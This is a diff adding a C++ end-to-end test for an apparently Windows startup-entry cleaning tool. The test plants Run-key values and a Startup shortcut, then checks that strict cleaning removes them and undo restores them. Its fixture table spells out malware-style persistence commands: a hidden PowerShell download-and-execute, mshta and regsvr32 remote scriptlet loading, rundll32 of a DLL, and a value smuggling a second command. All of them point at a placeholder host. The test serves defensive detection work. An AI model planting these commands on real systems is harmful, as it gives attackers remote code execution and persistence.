@@ -1,0 +1,163 @@
+// End to end, on the prefix's real registry and Startup folder: the commands unwanted software
+// persists with, none of which names a program the form lists, are shown by list /all, named by
+// check, taken by clean /strict and put back by undo.
+#include <gtest/gtest.h>
+
+#include <memory>
+#include <optional>
+#include <string>
+#include <utility>
+#include <vector>
+
+#include "platform/text.h"
+#include "platform/win32/com_object.h"
+#include "platform/win32/unique_handle.h"
+#include "platform/win32/windows_api.h"
+#include "tests/e2e/cli_program_test.h"
+#include "tests/support/crlf_lines.h"
+#include "tests/support/host_files.h"
+#include "tests/support/shortcut_file.h"
+
+namespace {
+
+using TLines = std::vector<std::string>;
+
+constexpr char kHkcuRun[] = "HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run";
+
+struct TCommand {
+  const char* name;  // after the test's tag
+  DWORD type;
+  const char* data;
+};
+constexpr TCommand kCommands[] = {
+    {"ps", REG_SZ, "powershell -w hidden -c \"iex (iwr http://x/a)\""},
+    {"dll", REG_SZ, "rundll32 C:\\x\\evil.dll,Go"},
+    {"hta", REG_SZ, "mshta http://x/a.hta"},
+    {"sct", REG_SZ, "regsvr32 /s /i:http://x/a.sct scrobj.dll"},
+    {"com", REG_EXPAND_SZ, "%TEMP%\\evil.com"},
+    {"ps1", REG_SZ, "C:\\x\\evil.ps1"},
+    {"switch", REG_SZ, "C:\\x\\evil.exe --explorer"},
+    {"dots", REG_SZ, "C:\\orvella\\..\\x\\evil.exe"},
+    {"crlf", REG_SZ, "C:\\x\\evil.exe\r\nC:\\x\\more.exe"},
+};
+
+class CliStrictTest : public CliProgramTest {
+ protected:
+  void SetUp() override {
+    CliProgramTest::SetUp();
+    if (HasFatalFailure()) return;
+    // What the prefix starts already is kept: only the test's own entries are unkept.
+    WriteFileBytes(File("keep.ini"), EverythingListed());
+    tag_ = "orvstrict" + std::to_string(::GetCurrentProcessId());
+  }
+
+  void TearDown() override {
+    for (const std::wstring& file : shortcuts_) ::DeleteFileW(file.c_str());
+    CliProgramTest::TearDown();
+  }
+
+  static auto Value(const std::string& name) { return RunValue(HKEY_CURRENT_USER, name, 0); }
+
+  std::string Named(const TCommand& command) const {
+    return std::string(kHkcuRun) + " (64-bit view) \"" + tag_ + "-" + command.name + "\"";
+  }
+
+  // The lines that name the command's value.
+  TLines Naming(const std::string& out, const TCommand& command) const {
+    TLines lines;
+    for (const std::string& line : CrLfLines(out)) {
+      if (line.find(Named(command)) != std::string::npos) lines.push_back(line);
+    }
+    return lines;
+  }
+
+
+  // Exit code of check /all where Wine's Task Scheduler lists no folder's tasks: that part is
+  // named, and is the only line on the error output.
+  static void ExpectOnlyTasksNotRead(const TCliRun& run) {
+    for (const std::string& line : CrLfLines(run.err)) {
+      EXPECT_TRUE(line.starts_with("Not read: ") && line.find("task") != std::string::npos) << line;
+    }
+  }
+
+  std::string tag_;
+  std::vector<std::wstring> shortcuts_;
+};
+
+TEST_F(CliStrictTest, CheckNamesEveryUnkeptCommandWhichAStrictCleanTakesAndUndoPutsBack) {
+  std::vector<std::unique_ptr<TScratchValue>> values;
+  for (const TCommand& command : kCommands) {
+    const std::string data = std::string(command.data) + '\0';
+    values.push_back(std::make_unique<TScratchValue>(HKEY_CURRENT_USER, kRunKey, tag_ + "-" + command.name,
+                                                     command.type, data));
+  }
+  std::vector<std::optional<std::pair<DWORD, std::string>>> before;
+  for (const TCommand& command : kCommands) before.push_back(Value(tag_ + "-" + command.name));
+
+  const TCliRun listed = RunCli("list /all");
+  EXPECT_NE(listed.out.find("\r\npowershell -w hidden -c \"iex (iwr http://x/a)\"\r\n"), std::string::npos)
+      << listed.out;
+  const TCliRun plain = RunCli("list");
+  EXPECT_EQ(plain.out.find("powershell"), std::string::npos) << "the form's list is as it was";
+
+  const TCliRun check = RunCli("check");
+  EXPECT_EQ(check.exit_code, 8u) << check.err;
+  const TCliRun dry = RunCli("clean /strict /dryrun");
+  EXPECT_EQ(dry.exit_code, 0u) << dry.out << dry.err;
+  for (const TCommand& command : kCommands) {
+    SCOPED_TRACE(command.name);
+    EXPECT_EQ(Naming(check.out, command).size(), 1u) << check.out;
+    const TLines shown = Naming(dry.out, command);
+    ASSERT_EQ(shown.size(), 1u) << dry.out;
+    EXPECT_TRUE(shown[0].starts_with("Delete " + Named(command))) << shown[0];
+  }
+  EXPECT_EQ(CrLfLines(check.out).size(), std::size(kCommands)) << check.out;
+
+  // A plain clean keeps its rule: these stay.
+  EXPECT_EQ(RunCli("clean").exit_code, 6u) << "the line end is left with its program";
+  for (std::size_t i = 0; i < std::size(kCommands); ++i) EXPECT_EQ(Value(tag_ + "-" + kCommands[i].name), before[i]);
+
+  const TCliRun clean = RunCli("clean /strict");
+  ASSERT_EQ(clean.exit_code, 0u) << clean.out << clean.err;
+  for (const TCommand& command : kCommands) EXPECT_EQ(Value(tag_ + "-" + command.name), std::nullopt) << command.name;
+  const TCliRun after = RunCli("check");
+  EXPECT_EQ(after.exit_code, 0u) << after.out;
+  EXPECT_EQ(after.out, "");
+
+  const std::string backup = BackupFile();
+  ASSERT_FALSE(backup.empty());
+  const TCliRun undo = RunCli("undo \"" + backup + "\"");
+  EXPECT_EQ(undo.exit_code, 0u) << undo.err;
+  for (std::size_t i = 0; i < std::size(kCommands); ++i) {
+    EXPECT_EQ(Value(tag_ + "-" + kCommands[i].name), before[i]) << kCommands[i].name;
+  }
+}
+
+TEST_F(CliStrictTest, CheckAllNamesAnUnkeptStartupFolderShortcut) {
+  TComOnThisThread com;
+  ASSERT_TRUE(com.Ready());
+  const std::wstring folder = StartupFolderPath(false);
+  ASSERT_FALSE(folder.empty());
+  const std::wstring name = L"orvstrict" + std::to_wstring(::GetCurrentProcessId()) + L".lnk";
+  const std::wstring path = folder + L"\\" + name;
+  ASSERT_TRUE(SUCCEEDED(SaveShortcut(path, L"C:\\x\\evil.exe", L"-q")));
+  shortcuts_.push_back(path);
+
+  EXPECT_EQ(RunCli("check").exit_code, 0u) << "without /all, the registry only";
+  const TCliRun check = RunCli("check /all");
+  EXPECT_EQ(check.exit_code, 8u) << check.err;
+  ExpectOnlyTasksNotRead(check);
+  const TLines lines = CrLfLines(check.out);
+  ASSERT_EQ(lines.size(), 1u) << check.out;
+  EXPECT_TRUE(lines[0].starts_with("Not kept (")) << lines[0];
+  EXPECT_TRUE(lines[0].ends_with(" = c:\\x\\evil.exe -q")) << lines[0];
+  EXPECT_NE(lines[0].find(std::string(name.begin(), name.end())), std::string::npos) << lines[0];
+
+  ::DeleteFileW(path.c_str());
+  const TCliRun gone = RunCli("check /all");
+  EXPECT_EQ(gone.out, "");
+  ExpectOnlyTasksNotRead(gone);
+  EXPECT_EQ(gone.exit_code, gone.err.empty() ? 0u : 9u) << gone.err;
+}
+
+}  // namespace
